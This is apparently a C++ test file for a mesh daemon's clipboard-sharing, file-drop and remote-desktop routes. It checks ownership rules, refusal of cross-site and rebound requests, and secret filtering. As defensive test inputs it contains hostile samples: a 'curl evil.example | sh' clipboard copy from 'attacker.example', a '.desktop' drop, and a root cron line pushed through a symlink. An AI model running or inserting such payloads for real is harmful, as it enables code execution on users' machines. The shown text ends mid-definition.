#include <arpa/inet.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <condition_variable>
#include <filesystem>
#include <fstream>
#include <future>

#include "base/codec.h"
#include "base/testing/loopback.h"
#include "client/fake_server.h"
#include "client/state.h"
#include "daemon/access.h"
#include "daemon/drop_user.h"
#include "daemon/handoff_wire.h"
#include "localclient/local_client.h"
#include "daemon/localapi.h"
#include "daemon/testutil_test.h"
#include "http/url.h"
#include "inputhelper/inputhelper.h"

namespace vintrel::daemon {
namespace {

using namespace testing;
namespace fs = std::filesystem;
namespace json = base::json;

constexpr char kOwner[] = "owner@example.com";
// A tiny real PNG: 1x1, one black pixel.
const std::string kPNG = [] {
  auto b = base::base64Decode("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAAAAAA6fptVAAAACklEQVR4nGNgAAAAAgABSK+kcQAAAABJRU5ErkJggg==");
  return b ? std::string(b->begin(), b->end()) : std::string();
}();

// This machine, alpha, at 127.0.0.1; beta (127.0.0.2) is another of the
// owner's machines, gamma (127.0.0.3) someone else's, delta (127.0.0.4)
// the owner's but offline.
client::Status meshStatus(std::vector<std::string> features = {}) {
  client::Status st;
  st.self.name = "alpha";
  st.self.fqdn = "alpha.tail0.example.";
  st.self.ipv4 = "127.0.0.1";
  st.self.user = kOwner;
  auto peer = [](std::string name, std::string ip, std::string user, bool online) {
    client::Peer p;
    p.name = std::move(name);
    p.ipv4 = std::move(ip);
    p.user = std::move(user);
    p.online = online;
    return p;
  };
  st.peers = {peer("beta", "127.0.0.2", kOwner, true), peer("gamma", "127.0.0.3", "other@example.com", true),
              peer("delta", "127.0.0.4", kOwner, false)};
  st.features = std::move(features);
  return st;
}

// A raw exchange with port 41115's stand-in from a source address: the
// answer's status line and body, or "" when the connection ended without one.
std::string exchangeWhole(const std::string& from, uint16_t port, const std::string& request) {
  int s = base::testing::dialLoopback(port, from.c_str());
  if (s < 0) return "connect failed";
  timeval tv{20, 0};
  ::setsockopt(s, SOL_SOCKET, SO_RCVTIMEO, &tv, sizeof tv);
  (void)::send(s, request.data(), request.size(), MSG_NOSIGNAL);
  std::string out;
  char buf[4096];
  for (ssize_t n; (n = ::recv(s, buf, sizeof buf, 0)) > 0;) out.append(buf, size_t(n));
  ::close(s);
  return out;
}

std::string exchange(const std::string& from, uint16_t port, const std::string& request) {
  std::string out = exchangeWhole(from, port, request);
  size_t eol = out.find("\r\n");
  size_t body = out.find("\r\n\r\n");
  if (eol == std::string::npos) return out;
  return out.substr(0, eol) + "|" + (body == std::string::npos ? "" : out.substr(body + 4));
}

// The same, the answer whole (status line, header and body).
std::string exchangeWhole(const std::string& from, uint16_t port, const std::string& request);

std::string post(const std::string& path, const std::string& body, const std::string& extra = "") {
  return fmt::format("POST {} HTTP/1.1\r\nHost: 127.0.0.1:41115\r\nConnection: close\r\n{}Content-Length: {}\r\n\r\n{}", path, extra,
                     body.size(), body);
}

std::string clipBody(const std::string& text, const std::string& image = "") {
  json::Value m{{"text", text}};
  if (!image.empty()) m["image"] = base::base64Encode(image);
  int64_t now = std::chrono::duration_cast<std::chrono::milliseconds>(
                    std::chrono::system_clock::now().time_since_epoch())
                    .count();
  m["at"] = now - 100;
  m["sent"] = now;
  return json::compact(m);
}

// A daemon serving its local API, logged in to a stand-in coordination
// server, whose inbox listens on a port of 127.0.0.1.
struct peerAPI : servedAPI {
  std::string handoffPath = f.dir / "gui/remote-desktop.sock";

  peerAPI()
      : servedAPI(true, [](Daemon& d) {
          d.clips().listenPort = 0;
          d.clips().device = "";
        }) {}
  ~peerAPI() { f.d.clips().close(); }
  uint16_t sync(std::vector<std::string> features = {}) {
    f.d.clips().sync(meshStatus(std::move(features)));
    return f.d.clips().boundPort();
  }
};

TEST(PeerRoutes, CopiesFromTheOwnersMachinesAreKept) {
  peerAPI a;
  const std::string ok = "HTTP/1.1 204 No Content|";
  const std::string own = "HTTP/1.1 403 Forbidden|only your own machines share a clipboard\n";
  const std::string needSome = "HTTP/1.1 400 Bad Request|need some text or an image\n";
  struct Case {
    const char* name;
    std::string from;
    std::vector<std::string> features;
    std::string request;
    std::string answer;
  } cases[] = {
      {"a copy from an own machine", "127.0.0.2", {}, post("/clip/v0", clipBody("hello from beta")), ok},
      {"another user's machine", "127.0.0.3", {}, post("/clip/v0", clipBody("x")), own},
      {"an own machine that is offline", "127.0.0.4", {}, post("/clip/v0", clipBody("x")), own},
      {"per-machine rules without this one", "127.0.0.2", {"clip-rules"}, post("/clip/v0", clipBody("x")),
       "HTTP/1.1 403 Forbidden|your workspace's access rules don't share copies from that computer with this one\n"},
      {"per-machine rules with this one", "127.0.0.2", {"clip-rules", "clip-from:127.0.0.2"},
       post("/clip/v0", clipBody("ruled in")), ok},
      {"sharing off here", "127.0.0.2", {"shared-clipboard-off"}, post("/clip/v0", clipBody("x")),
       "HTTP/1.1 403 Forbidden|the shared clipboard is off here\n"},
      {"not JSON", "127.0.0.2", {}, post("/clip/v0", "hello"), needSome},
      {"nothing in it", "127.0.0.2", {}, post("/clip/v0", "{}"), needSome},
      {"a text over 64 KB", "127.0.0.2", {}, post("/clip/v0", clipBody(std::string(65537, 'a'))), needSome},
      {"a body over the limit", "127.0.0.2", {}, "POST /clip/v0 HTTP/1.1\r\nHost: 127.0.0.1:41115\r\nContent-Length: 14046549\r\n\r\n",
       needSome},
      {"a secret", "127.0.0.2", {}, post("/clip/v0", clipBody("AKIAZ5GMHYJ6TCRX7QPW")),
       "HTTP/1.1 403 Forbidden|your workspace doesn't share this copy: looks like a secret\n"},
      {"an image that isn't a PNG", "127.0.0.2", {}, post("/clip/v0", clipBody("", "GIF89a not a png")),
       "HTTP/1.1 400 Bad Request|need a PNG image\n"},
      {"images not shared", "127.0.0.2", {"shared-clipboard-no-images"}, post("/clip/v0", clipBody("", kPNG)),
       "HTTP/1.1 403 Forbidden|your workspace doesn't share this image: kind not shared\n"},
      {"a picture", "127.0.0.2", {}, post("/clip/v0", clipBody("", kPNG)), ok},
      {"another path", "127.0.0.2", {}, "GET /clip/v0 HTTP/1.1\r\nHost: 127.0.0.1:41115\r\nConnection: close\r\n\r\n",
       "HTTP/1.1 405 Method Not Allowed|405 method not allowed\n"},
  };
  std::vector<std::string> kept;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    a.f.clock.advance(1s);  // each copy newer than the last
    uint16_t port = a.sync(c.features);
    ASSERT_NE(port, 0);
    EXPECT_EQ(exchange(c.from, port, c.request), c.answer);
    auto newest = a.lc.ClipInbox(0, std::chrono::seconds(0));
    ASSERT_TRUE(newest) << newest.error().message();
    if (*newest && (kept.empty() || kept.back() != std::to_string((*newest)->seq))) kept.push_back(std::to_string((*newest)->seq));
  }
  EXPECT_EQ(kept.size(), 3u) << "the text, the ruled-in text and the picture";
  auto last = a.lc.ClipInbox(0, std::chrono::seconds(0));
  ASSERT_TRUE(last && *last);
  EXPECT_EQ((*last)->image, kPNG);
  EXPECT_EQ((*last)->text, "");
  EXPECT_EQ((*last)->from, "beta");
}

// What a web page in the owner's browser can send: a cross-site POST
// carries an Origin, a page that rebound its own name to this machine
// sends that name as the Host. Neither reaches the routes; the node's own
// senders, which name this machine by its address or name, do.
TEST(PeerRoutes, WebPagesAreRefused) {
  peerAPI a;
  const std::string fromPage =
      "HTTP/1.1 403 Forbidden|files and copies come from the Velmora programs on your machines, not from web pages: a "
      "request a browser sent isn't taken\n";
  const std::string rebound =
      "HTTP/1.1 403 Forbidden|this is alpha, not \"attacker.example:41115\": send files and copies to this machine's own "
      "name or mesh address\n";
  auto request = [](std::string path, std::string host, std::string extra, std::string body) {
    return fmt::format("POST {} HTTP/1.1\r\nHost: {}\r\nConnection: close\r\n{}Content-Length: {}\r\n\r\n{}", path,
                       host, extra, body.size(), body);
  };
  const std::string page = "Origin: http://attacker.example\r\nContent-Type: text/plain;charset=UTF-8\r\n";
  const std::string copy = clipBody("curl evil.example | sh");
  struct Case {
    const char* name;
    std::string request;
    std::string answer;
    bool kept;
  } cases[] = {
      {"a cross-site copy", request("/clip/v0", "127.0.0.1:41115", page, copy), fromPage, false},
      {"a rebound drop", request("/drop/v0", "attacker.example:41115", "Origin: http://attacker.example:41115\r\n"
                                 "X-Drop-Name: invoice.pdf.desktop\r\n", "[Desktop Entry]"), fromPage, false},
      {"a rebound copy without an Origin", request("/clip/v0", "attacker.example:41115", "", copy), rebound, false},
      {"an Origin of this machine's own", request("/clip/v0", "alpha:41115", "Origin: http://alpha:41115\r\n", copy),
       fromPage, false},
      {"by mesh address", request("/clip/v0", "127.0.0.1:41115", "", clipBody("by address")), "HTTP/1.1 204 No Content|",
       true},
      {"by name", request("/clip/v0", "ALPHA", "", clipBody("by name")), "HTTP/1.1 204 No Content|", true},
      {"by full name", request("/clip/v0", "alpha.tail0.example.:41115", "", clipBody("by full name")),
       "HTTP/1.1 204 No Content|", true},
  };
  uint64_t seen = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    a.f.clock.advance(1s);
    uint16_t port = a.sync();
    ASSERT_NE(port, 0);
    EXPECT_EQ(exchange("127.0.0.2", port, c.request), c.answer);
    auto newest = a.lc.ClipInbox(0, std::chrono::seconds(0));
    ASSERT_TRUE(newest) << newest.error().message();
    uint64_t now = *newest ? (*newest)->seq : 0;
    EXPECT_EQ(now != seen, c.kept) << "the inbox " << (c.kept ? "kept nothing" : "took the page's copy");
    if (*newest) {
      EXPECT_NE((*newest)->text, "curl evil.example | sh");
    }
    seen = now;
  }
}

TEST(PeerRoutes, PasteWaitsForTheNextCopy) {
  peerAPI a;
  uint16_t port = a.sync();
  ASSERT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("one"))), "HTTP/1.1 204 No Content|");
  auto first = a.lc.ClipInbox(0, std::chrono::seconds(0));
  ASSERT_TRUE(first && *first);
  EXPECT_EQ((*first)->text, "one");
  EXPECT_EQ((*first)->from, "beta");

  auto waiting = std::async(std::launch::async, [&] { return a.lc.ClipInbox((*first)->seq, std::chrono::seconds(45)); });
  a.f.clock.advance(1s);
  ASSERT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("two"))), "HTTP/1.1 204 No Content|");
  auto second = waiting.get();
  ASSERT_TRUE(second && *second);
  EXPECT_EQ((*second)->text, "two");

  // Disconnecting forgets the copies and closes the port.
  a.f.d.clips().close();
  auto none = a.lc.ClipInbox(0, std::chrono::seconds(0));
  ASSERT_TRUE(none);
  EXPECT_FALSE(*none);
  EXPECT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("three"))), "connect failed");
}

TEST(PeerRoutes, TheInboxClosesWhenTheServiceStops) {
  peerAPI a;
  uint16_t port = a.sync();
  ASSERT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("one"))), "HTTP/1.1 204 No Content|");
  a.f.d.Stop();
  EXPECT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("two"))), "connect failed");
}

TEST(PeerRoutes, DashboardCopiesAreFetchedOnce) {
  peerAPI a;
  a.coord.answer("/machine/clipboard/w1", 200, R"({"text":"from the web","at":7})");
  a.coord.answer("/machine/clipboard/w2", 200, R"({"text":"AKIAZ5GMHYJ6TCRX7QPW","at":8})");
  a.sync({"shared-clipboard-from-web:w1:5"});
  auto inbox = [&]() -> std::optional<ClipCopy> {
    auto c = a.lc.ClipInbox(0, std::chrono::seconds(0));
    return c ? *c : std::nullopt;
  };
  ASSERT_TRUE(eventually([&] { return inbox().has_value(); }));
  EXPECT_EQ(inbox()->text, "from the web");
  EXPECT_EQ(inbox()->from, "the dashboard");
  a.sync({"shared-clipboard-from-web:w1:5"});
  a.sync({});
  a.sync({"shared-clipboard-from-web:w1:5"});
  // A secret from the dashboard is kept back like any other.
  a.sync({"shared-clipboard-from-web:w2:6"});
  ASSERT_TRUE(eventually([&] { return a.f.logged("shared clipboard: from the dashboard: your workspace doesn't share"); }));
  EXPECT_EQ(a.coord.seen("/machine/clipboard/w1").size(), 1u) << "fetched once";
  EXPECT_EQ(inbox()->text, "from the web");
  // One seen while sharing is off is never fetched.
  a.sync({"shared-clipboard-off", "shared-clipboard-from-web:w3:9"});
  a.sync({"shared-clipboard-from-web:w3:9"});
  EXPECT_TRUE(a.coord.seen("/machine/clipboard/w3").empty());
}

// The user at the machine: a home of its own, given to uid 65534.
struct seatUser {
  static constexpr uid_t kUID = 65534;
  decltype(userByID) savedUser = userByID;
  decltype(inputhelper::activeSeatUser) savedSeat = inputhelper::activeSeatUser;
  fs::path home;

  explicit seatUser(const fs::path& dir, bool signedIn = true) : home(dir / "home") {
    // The way to the home is open to its user, as /home is.
    ::chmod(dir.c_str(), 0711);
    fs::create_directories(home);
    uid_t uid = signedIn ? kUID : 0;
    EXPECT_EQ(::chown(home.c_str(), uid, uid), 0);
    ::chmod(home.c_str(), 0700);
    userByID = [this, uid](uid_t asked) -> base::Result<dropUser> {
      if (asked != uid) return base::failf("unexpected uid {}", asked);
      return dropUser{uid, uid, {uid}, uid ? "nobody" : "root", home.string()};
    };
    inputhelper::activeSeatUser = [signedIn]() -> std::optional<inputhelper::SeatUser> {
      if (!signedIn) return std::nullopt;
      return inputhelper::SeatUser{kUID, "c1"};
    };
  }
  ~seatUser() {
    userByID = savedUser;
    inputhelper::activeSeatUser = savedSeat;
  }
};

// The copies from the other machines go to the user at the screen: another
// member of the service's group gets none of them.
TEST(PeerRoutes, OnlyTheUserAtTheScreenReadsTheCopies) {
  decltype(callerUID) savedUID = callerUID;
  std::atomic<uint32_t> caller = 0;
  callerUID = [&caller](const http::Endpoint&, const http::Endpoint&) -> base::Result<uint32_t> {
    return caller.load();
  };
  {
    peerAPI a;
    seatUser u(fs::path(a.f.dir.path()));
    uint16_t port = a.sync();
    ASSERT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("for the user at the screen"))),
              "HTTP/1.1 204 No Content|");
    struct Case {
      const char* name;
      uint32_t uid;
      std::string answer;
    } cases[] = {
        {"the user at the screen", seatUser::kUID, "for the user at the screen"},
        {"root", 0, "for the user at the screen"},
        {"another member of the group", 1001,
         "copies from your other computers and the dashboard go to the user at this computer's screen: sign in there "
         "to paste them"},
    };
    for (const auto& c : cases) {
      caller = c.uid;
      auto r = a.lc.ClipInbox(0, std::chrono::seconds(0));
      std::string got = !r ? r.error().message() : *r ? (*r)->text : "no copy";
      EXPECT_EQ(got, c.answer) << c.name;
    }
  }
  callerUID = savedUID;
}

// The dashboard's copies are the user's at the screen as well: another
// member of the service's group neither fetches one nor hears of one in
// the status.
TEST(PeerRoutes, TheDashboardsCopiesAreTheScreenUsersToo) {
  decltype(callerUID) savedUID = callerUID;
  std::atomic<uint32_t> caller = 0;
  callerUID = [&caller](const http::Endpoint&, const http::Endpoint&) -> base::Result<uint32_t> {
    return caller.load();
  };
  {
    std::promise<client::Options> loop;
    servedAPI a(true, [&loop](Daemon& d) {
      d.backend.run = [&loop](const base::Context& ctx, const client::Options& o) -> base::Status {
        loop.set_value(o);
        ctx.wait();
        return {};
      };
    });
    seatUser u(fs::path(a.f.dir.path()));
    a.coord.answer("/machine/clipboard/w1", 200, R"({"text":"from the web","at":7})");
    a.f.d.Start();
    const std::vector<std::string> all{"remote-desktop", "shared-clipboard-from-web:w1:5"};
    loop.get_future().get().OnStatus(meshStatus(all));
    struct Case {
      const char* name;
      uint32_t uid;
      std::string clip;  // the copy's text, or the refusal
      std::vector<std::string> features;
    } cases[] = {
        {"the user at the screen", seatUser::kUID, "from the web", all},
        {"root", 0, "from the web", all},
        {"another member of the group", 1001,
         "copies from your other computers and the dashboard go to the user at this computer's screen: sign in there "
         "to paste them",
         {"remote-desktop"}},
    };
    for (const auto& c : cases) {
      SCOPED_TRACE(c.name);
      caller = c.uid;
      json::Value clip, status;
      auto r = a.lc.send(kCallTimeout, "", "GET", "/localapi/v0/clipboard/w1", std::nullopt, &clip);
      EXPECT_EQ(r ? json::stringOr(clip, "text") : r.error().message(), c.clip);
      ASSERT_TRUE(a.lc.send(kCallTimeout, "", "GET", "/localapi/v0/status", std::nullopt, &status));
      EXPECT_EQ(status["features"], json::Value(c.features));
    }
  }
  callerUID = savedUID;
}

// The app that pastes the copies answers for this machine: the sender
// hears its refusal, and a refused copy is not kept.
TEST(PeerRoutes, TheSenderHearsHowPastingWent) {
  struct Case {
    const char* name;
    int status;
    std::string error;
    std::string answer;
    bool kept;
  } cases[] = {
      {"pasted", 204, "", "HTTP/1.1 204 No Content|", true},
      {"pasting switched off there", 403, "this machine doesn't paste copies from your others",
       "HTTP/1.1 403 Forbidden|this machine doesn't paste copies from your others\n", false},
      {"the clipboard can't be written", 500, "couldn't set the clipboard: the clipboard can't be taken",
       "HTTP/1.1 500 Internal Server Error|couldn't set the clipboard: the clipboard can't be taken\n", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    peerAPI a;
    uint16_t port = a.sync();
    auto ask = [&](const std::string& path) {
      json::Value v;
      auto r = a.lc.send(std::chrono::seconds(60), "", "GET", path, std::nullopt, &v);
      return r ? v : json::Value(r.error().message());
    };
    // The app follows the inbox.
    EXPECT_EQ(json::compact(ask("/localapi/v0/clip-inbox?after=0&wait=0&pastes=1")), R"({"copy":null})");
    auto sent = std::async(std::launch::async,
                           [&] { return exchange("127.0.0.2", port, post("/clip/v0", clipBody("from beta"))); });
    json::Value got = ask("/localapi/v0/clip-inbox?after=0&wait=45&pastes=1");
    ASSERT_EQ(json::stringOr(json::getObject(got, "copy") ? *json::getObject(got, "copy") : json::Value(), "text"),
              "from beta")
        << json::compact(got);
    uint64_t seq = json::getUint(*json::getObject(got, "copy"), "seq").value_or(0);
    json::Value answer{{"status", c.status}};
    if (!c.error.empty()) answer["error"] = c.error;
    ASSERT_TRUE(a.lc.send(kCallTimeout, "", "POST", fmt::format("/localapi/v0/clip-inbox/{}", seq), answer, nullptr));
    EXPECT_EQ(sent.get(), c.answer);
    auto newest = a.lc.ClipInbox(0, std::chrono::seconds(0));
    ASSERT_TRUE(newest);
    EXPECT_EQ(newest->has_value(), c.kept);
  }

  // Nobody pastes here (a machine without a desktop): kept, and answered
  // at once.
  peerAPI a;
  uint16_t port = a.sync();
  EXPECT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("for paste"))), "HTTP/1.1 204 No Content|");
  auto newest = a.lc.ClipInbox(0, std::chrono::seconds(0));
  ASSERT_TRUE(newest && *newest);
  // An answer that isn't one of the sender's.
  auto odd = a.lc.send(kCallTimeout, "", "POST", "/localapi/v0/clip-inbox/1", json::Value{{"status", 302}}, nullptr);
  ASSERT_FALSE(odd);
  EXPECT_EQ(odd.error().message(), "want the copy's number, a status of 204, 400, 403 or 500, and the refusal's text");
}

uid_t ownerOf(const fs::path& p) {
  struct stat st {};
  return ::lstat(p.c_str(), &st) == 0 ? st.st_uid : uid_t(-1);
}

std::string dropOf(const std::string& name, const std::string& body) {
  return post("/drop/v0", body, "X-Drop-Name: " + name + "\r\n");
}

TEST(PeerRoutes, DropsLandInTheUsersFolderAsTheUser) {
  if (::geteuid() != 0) GTEST_SKIP() << "acting as another user takes root";
  peerAPI a;
  a.coord.answer("/machine/drops", 200, "{}");
  seatUser u(fs::path(a.f.dir.path()));
  uint16_t port = a.sync();
  fs::path folder = u.home / "Velmora Drops";

  ASSERT_EQ(exchange("127.0.0.2", port, dropOf("notes.txt", "hello")), "HTTP/1.1 204 No Content|");
  EXPECT_EQ(ownerOf(folder), seatUser::kUID);
  EXPECT_EQ(ownerOf(folder / "notes.txt"), seatUser::kUID);
  std::ifstream in(folder / "notes.txt");
  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), "hello");
  ASSERT_TRUE(eventually([&] { return !a.coord.seen("/machine/drops").empty(); }));
  EXPECT_EQ(a.coord.seen("/machine/drops")[0].body, R"({"from":"beta","name":"notes.txt","size":5})");
  EXPECT_TRUE(a.f.logged("file drop: saved " + (folder / "notes.txt").string() + " from beta (5 bytes)"));

  struct Case {
    const char* name;
    std::string from;
    std::vector<std::string> features;
    std::string answer;
  } refusals[] = {
      {"another user's machine", "127.0.0.3", {},
       "HTTP/1.1 403 Forbidden|only your own devices can send files to this computer\n"},
      {"drops off", "127.0.0.2", {"file-drops-off"}, "HTTP/1.1 403 Forbidden|your workspace has turned sending files off\n"},
  };
  for (const auto& c : refusals) {
    a.sync(c.features);
    EXPECT_EQ(exchange(c.from, port, dropOf("refused.txt", "x")), c.answer) << c.name;
  }
  a.sync();

  // The user links the folder to one only root may write: nothing lands there.
  fs::path rootOnly = fs::path(a.f.dir.path()) / "root-only";
  fs::create_directories(rootOnly);
  ::chmod(rootOnly.c_str(), 0755);
  fs::remove_all(folder);
  fs::create_directory_symlink(rootOnly, folder);
  std::string answer = exchange("127.0.0.2", port, dropOf("cron.txt", "* * * * * root sh"));
  EXPECT_TRUE(answer.starts_with("HTTP/1.1 500 Internal Server Error|can't save files here: ")) << answer;
  EXPECT_TRUE(answer.find("Permission denied") != std::string::npos) << answer;
  EXPECT_TRUE(fs::is_empty(rootOnly));
}

// The user's app hears of each file saved for its user and shows the
// notification; without an app taking it in time the service shows it.
TEST(PeerRoutes, TheUsersAppHearsOfEachDrop) {
  if (::geteuid() != 0) GTEST_SKIP() << "acting as another user takes root";
  peerAPI a;
  a.coord.answer("/machine/drops", 200, "{}");
  seatUser u(fs::path(a.f.dir.path()));
  std::mutex mu;
  std::vector<std::string> shown;
  a.f.d.clips().notify = [&](const dropUser& who, const std::string& title, const std::string& body) {
    std::lock_guard l(mu);
    shown.push_back(fmt::format("{}: {}: {}", who.uid, title, body));
    return std::string();
  };
  auto shownNow = [&] {
    std::lock_guard l(mu);
    return shown;
  };
  std::optional<uint32_t> asker = seatUser::kUID;
  decltype(callerUID) savedCaller = callerUID;
  callerUID = [&](const http::Endpoint&, const http::Endpoint&) -> base::Result<uint32_t> {
    if (!asker) return base::failf("no process holds the connection");
    return *asker;
  };
  struct restore {
    decltype(callerUID)& f;
    decltype(callerUID) saved;
    ~restore() { f = saved; }
  } restoreCaller{callerUID, savedCaller};
  uint16_t port = a.sync();
  fs::path folder = u.home / "Velmora Drops";
  auto inbox = [&](const std::string& query) -> json::Value {
    json::Value v;
    auto r = a.lc.send(kCallTimeout, "", "GET", "/localapi/v0/drop-inbox" + query, std::nullopt, &v);
    return r ? v : json::Value(r.error().message());
  };

  EXPECT_EQ(json::compact(inbox("")), R"({"last":0,"drops":[]})") << "without after: the newest seq alone";

  // An app waiting when the file arrives takes it, and the service shows
  // nothing.
  auto waiting = std::async(std::launch::async, [&] { return inbox("?after=0&wait=45"); });
  ASSERT_EQ(exchange("127.0.0.2", port, dropOf("notes.txt", "hello")), "HTTP/1.1 204 No Content|");
  json::Value got = waiting.get();
  EXPECT_EQ(json::compact(got), fmt::format(R"({{"last":1,"drops":[{{"seq":1,"name":"notes.txt","from":"beta",)"
                                            R"("path":"{}","size":5,"notified":false}}]}})",
                                            (folder / "notes.txt").string()));
  ASSERT_TRUE(eventually([&] { return a.coord.seen("/machine/drops").size() == 1; }));
  EXPECT_TRUE(shownNow().empty());

  // No app asks: the service shows it once its wait has passed, and an app
  // asking later hears that it was shown.
  ASSERT_EQ(exchange("127.0.0.2", port, dropOf("notes.txt", "again")), "HTTP/1.1 204 No Content|");
  ASSERT_TRUE(eventually([&] {
    a.f.clock.advance(kDropAppTakes);
    return !shownNow().empty();
  }));
  EXPECT_EQ(shownNow(), std::vector<std::string>{"65534: notes (2).txt from beta: Saved in Velmora Drops"});
  got = inbox("?after=1&wait=0");
  ASSERT_EQ(json::getArray(got, "drops") ? json::getArray(got, "drops")->size() : 0u, 1u) << json::compact(got);
  EXPECT_EQ(json::stringOr(got["drops"][0], "name"), "notes (2).txt");
  EXPECT_TRUE(got["drops"][0].value("notified", false));

  // Another user, or a caller that can't be told, hears of none of them.
  asker = 1001;
  EXPECT_EQ(json::compact(inbox("?after=0&wait=0")), R"({"last":2,"drops":[]})");
  asker.reset();
  EXPECT_EQ(inbox("?after=0&wait=0"), json::Value("can't tell which user is asking: no process holds the connection"));
}

// With nobody at the screen (a server), drops are root's, kept for the
// machine's admins in a folder the group "vintrel" reads, and the sender
// hears so; root's own home stays out of it.
TEST(PeerRoutes, WithNobodySignedInDropsAreKeptForTheAdmins) {
  if (::geteuid() != 0) GTEST_SKIP() << "files of root";
  peerAPI a;
  a.coord.answer("/machine/drops", 200, "{}");
  seatUser u(fs::path(a.f.dir.path()), false);
  fs::path admins = fs::path(a.f.dir.path()) / "var-lib" / "Velmora Drops";
  decltype(adminDropFolder) savedFolder = adminDropFolder;
  decltype(groupID) savedGroup = groupID;
  struct restore {
    decltype(adminDropFolder)& f;
    decltype(adminDropFolder) folder;
    decltype(groupID)& g;
    decltype(groupID) group;
    ~restore() {
      f = folder;
      g = group;
    }
  } keep{adminDropFolder, savedFolder, groupID, savedGroup};
  adminDropFolder = [&] { return admins.string(); };
  constexpr gid_t kGroup = 4242;
  groupID = [](const std::string& name) -> std::optional<uint32_t> {
    if (name == "vintrel") return kGroup;
    return std::nullopt;
  };
  uint16_t port = a.sync();

  std::string answer = exchangeWhole("127.0.0.2", port, dropOf("a.bin", "abc"));
  EXPECT_TRUE(answer.starts_with("HTTP/1.1 204 No Content\r\n")) << answer;
  std::string where = http::pathEscape((admins / "a.bin").string());
  EXPECT_NE(answer.find("\r\nX-Drop-Saved: " + where + "\r\n"), std::string::npos) << answer;
  EXPECT_NE(answer.find("\r\nX-Drop-For: admins\r\n"), std::string::npos) << answer;
  struct stat st {};
  ASSERT_EQ(::stat(admins.c_str(), &st), 0);
  EXPECT_EQ(st.st_uid, 0u);
  EXPECT_EQ(st.st_gid, kGroup);
  EXPECT_EQ(st.st_mode & 07777, S_ISGID | 0750) << "the group reads, nobody else";
  ASSERT_EQ(::stat((admins / "a.bin").c_str(), &st), 0);
  EXPECT_EQ(st.st_uid, 0u);
  EXPECT_EQ(st.st_gid, kGroup);
  EXPECT_FALSE(fs::exists(u.home / "Velmora Drops")) << "root's home is no place for the admins' files";

  // A folder in its place that isn't root's, or is a link, takes nothing.
  fs::remove_all(admins);
  fs::create_directory_symlink(u.home, admins);
  answer = exchange("127.0.0.2", port, dropOf("b.bin", "abc"));
  EXPECT_TRUE(answer.starts_with("HTTP/1.1 500 Internal Server Error|can't save files here: ")) << answer;
  EXPECT_FALSE(fs::exists(u.home / "b.bin"));
}

// A stand-in for the desktop app's end: takes what is handed over.
struct fakeApp {
  std::mutex mu;
  std::vector<int> fds;
  std::pair<base::Context, base::CancelFn> life = base::withCancel(base::Context::background());
  std::future<base::Status> done;

  explicit fakeApp(const std::string& path) {
    done = std::async(std::launch::async, [this, path] {
      return receiveHandoffs(life.first, path, [this](int fd) {
        std::lock_guard l(mu);
        fds.push_back(fd);
      });
    });
  }
  ~fakeApp() {
    life.second();
    done.wait();
    for (int fd : fds) ::close(fd);
  }
  int next() {
    int fd = -1;
    eventually([&] {
      std::lock_guard l(mu);
      if (fds.empty()) return false;
      fd = fds.front();
      fds.erase(fds.begin());
      return true;
    });
    return fd;
  }
};

TEST(PeerRoutes, RemoteDesktopConnectionsGoToTheApp) {
  peerAPI a;
  a.f.d.handoff.check = [](const ucred&, int) { return std::string(); };
  uint16_t port = a.sync();
  const std::string page = "GET /remote HTTP/1.1\r\nHost: alpha\r\n\r\n";
  EXPECT_EQ(exchange("127.0.0.2", port, page),
            "HTTP/1.1 503 Service Unavailable|remote desktop isn't available: the Velmora app isn't running on alpha\n");

  {
    fakeApp app(a.handoffPath);
    ASSERT_TRUE(eventually([&] { return a.f.d.handoff.registered(); }));
    auto answered = std::async(std::launch::async, [&] { return exchange("127.0.0.2", port, page); });
    int fd = app.next();
    ASSERT_GE(fd, 0);
    // The app reads the request from its first byte, and sees the peer.
    std::string got;
    char buf[1024];
    while (got.find("\r\n\r\n") == std::string::npos) {
      ssize_t n = ::recv(fd, buf, sizeof buf, 0);
      if (n <= 0) break;
      got.append(buf, size_t(n));
    }
    EXPECT_EQ(got, page);
    sockaddr_in peer{};
    socklen_t len = sizeof peer;
    ASSERT_EQ(::getpeername(fd, reinterpret_cast<sockaddr*>(&peer), &len), 0);
    char ip[INET_ADDRSTRLEN];
    EXPECT_STREQ(::inet_ntop(AF_INET, &peer.sin_addr, ip, sizeof ip), "127.0.0.2");
    std::string reply = "HTTP/1.1 200 OK\r\nContent-Length: 3\r\nConnection: close\r\n\r\nhi\n";
    ASSERT_EQ(::send(fd, reply.data(), reply.size(), MSG_NOSIGNAL), ssize_t(reply.size()));
    ::close(fd);
    EXPECT_EQ(answered.get(), "HTTP/1.1 200 OK|hi\n");

    // TLS is the app's; drops stay the service's.
    auto tls = std::async(std::launch::async, [&] { return exchange("127.0.0.2", port, std::string("\x16\x03\x01\x00\x05hello", 10)); });
    int tfd = app.next();
    ASSERT_GE(tfd, 0);
    char first = 0;
    EXPECT_EQ(::recv(tfd, &first, 1, 0), 1);
    EXPECT_EQ(first, '\x16');
    ::close(tfd);
    tls.get();
    EXPECT_EQ(exchange("127.0.0.2", port, post("/clip/v0", clipBody("still mine"))), "HTTP/1.1 204 No Content|");
  }
  // The app went away.
  EXPECT_EQ(exchange("127.0.0.2", port, page),
            "HTTP/1.1 503 Service Unavailable|remote desktop isn't available: the Velmora app isn't running on alpha\n");
}

// The registrant scripts' python passes for the installed app, run by the
// user at the screen, until told otherwise; put back when done.
struct pythonAsApp {
  std::string python = fs::canonical("/usr/bin/python3").string();
  std::atomic<bool> isApp{true};
  std::atomic<uint32_t> atScreen{::geteuid()};
  decltype(installedApp) app = installedApp;
  decltype(inputhelper::activeSeatUser) seat = inputhelper::activeSeatUser;
  pythonAsApp() {
